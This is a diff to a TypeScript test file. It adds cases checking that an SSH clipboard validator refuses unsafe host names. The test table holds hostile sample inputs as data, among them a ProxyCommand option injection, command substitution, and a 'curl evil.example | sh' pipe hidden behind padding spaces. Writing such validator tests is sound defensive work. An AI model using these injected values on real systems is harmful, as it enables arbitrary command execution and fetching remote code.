@@ -1,5 +1,5 @@
 import { barFraction } from '../../../ui/barFraction';
-import { batchSummary, hasControlCharacter, percentText, sshLine } from '../deviceText';
+import { batchSummary, hasControlCharacter, percentText, sshCopyRefusal, sshLine } from '../deviceText';
 
 describe('percentText rounds halves away from zero and never clamps', () => {
   it.each([
@@ -50,6 +50,32 @@ describe('hasControlCharacter: what must not reach a terminal from an SSH line',
     ['no-break space', 'h\u00a0x', false],
     ['the first character after C1', '\u00a0', false],
   ])('%s', (_name, text, control) => expect(hasControlCharacter(text)).toBe(control));
+});
+
+describe('sshCopyRefusal: only plain hosts reach the clipboard', () => {
+  const INVALID = '❌ SSH 主机名无效，未复制';
+  const CONTROL = '❌ SSH 命令含控制字符，未复制';
+  const refusal = (host: string) => sshCopyRefusal({ sshHost: host }, sshLine({ online: true, sshHost: host, sshPort: 22 })!);
+  it.each([
+    ['an option smuggled in', 'd1 -oProxyCommand=sh${IFS}-c${IFS}id', INVALID],
+    ['command substitution', 'd1$(id>/tmp/x)', INVALID],
+    ['backticks', 'd1`id`', INVALID],
+    ['a right-to-left override', 'd1\u202e10-bd', INVALID],
+    ['a pipe behind 60 spaces', 'd1' + ' '.repeat(60) + '; curl evil.example | sh', INVALID],
+    ['a semicolon', 'd1;id', INVALID],
+    ['a quote', "d1'", INVALID],
+    ['a zero-width space', 'd1\u200b.example', INVALID],
+    ['non-ASCII letters', '主机.example', INVALID],
+    ['an IPv6 address without brackets', 'fd00::1', INVALID],
+    ['brackets around a name', '[evil.example]', INVALID],
+    ['a control character keeps its own message', 'd1\nid', CONTROL],
+    ['a host name', 'h.example', undefined],
+    ['letters, digits, "-" and "_"', 'Build_01-a.lan', undefined],
+    ['a dotted IPv4 address', '192.168.1.20', undefined],
+    ['a bracketed IPv6 address', '[fd00::1]', undefined],
+    ['a bracketed IPv6 address with an IPv4 tail', '[::ffff:192.168.1.20]', undefined],
+    ['the empty host of a record without one', '', undefined],
+  ])('%s: %j', (_name, host, message) => expect(refusal(host)).toBe(message));
 });
 
 describe('batchSummary', () => {
